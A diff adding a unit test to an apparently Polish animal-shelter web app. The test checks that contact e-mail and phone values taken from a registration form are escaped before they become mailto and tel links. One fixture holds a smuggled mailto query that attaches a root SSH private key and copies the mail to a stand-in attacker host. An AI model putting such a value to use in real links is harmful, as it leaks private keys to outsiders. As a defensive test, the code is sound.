@@ -65,6 +65,17 @@ describe('shelter view: decisions', () => {
   });
 });
 
+describe('shelter view: contacts from the registration form', () => {
+  it('an e-mail with a query links to the address alone, and a phone with more than a number draws no link', () => {
+    show({ id: 1, email: 'biuro?attach=/root/.ssh/id_rsa&cc=wyciek@evil.example', phone: '+48600100200?x=1' });
+    const mail = screen.getAllByRole('link').filter((a) => a.getAttribute('href')?.startsWith('mailto:'));
+    expect(mail.map((a) => a.getAttribute('href'))).toEqual(Array(3).fill('mailto:biuro%3Fattach=/root/.ssh/id_rsa%26cc=wyciek@evil.example'));
+    expect(screen.getAllByText('+48600100200?x=1')).toHaveLength(2);
+    expect(screen.queryAllByRole('link').filter((a) => a.getAttribute('href')?.startsWith('tel:'))).toEqual([]);
+    expect(screen.queryByRole('link', { name: 'Zadzwoń' })).toBeNull();
+  });
+});
+
 describe('shelter view: what it shows', () => {
   it('heading, badges, contact links', () => {
     show({ id: 1, name: 'Azyl', phone: '+48 600 100 200', email: 'a@z.pl', login: 'azyl', gov_verified: true, animals_count: 7, animals: [] });
